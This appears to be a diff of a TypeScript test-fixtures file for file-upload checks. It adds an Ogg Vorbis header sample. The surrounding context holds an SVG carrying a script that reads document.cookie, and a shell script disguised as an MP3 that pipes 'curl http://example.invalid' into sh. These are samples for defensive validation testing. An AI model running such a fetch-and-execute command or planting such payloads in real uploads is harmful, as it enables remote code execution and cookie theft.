@@ -65,6 +65,14 @@ export const SVG_WITH_SCRIPT = Buffer.from(
     '<script>alert(document.cookie)</script><rect width="10" height="10"/></svg>',
 );
 
+/** The start of an Ogg Vorbis file: a kind of recording iPhones do not play. */
+export const OGG_START = Buffer.concat([
+  Buffer.from('OggS'),
+  Buffer.alloc(24),
+  Buffer.from('\x01vorbis', 'latin1'),
+  Buffer.alloc(64),
+]);
+
 export const SCRIPT_AS_MP3 = Buffer.from('#!/bin/sh\ncurl http://example.invalid | sh\n');
 
 export function form(
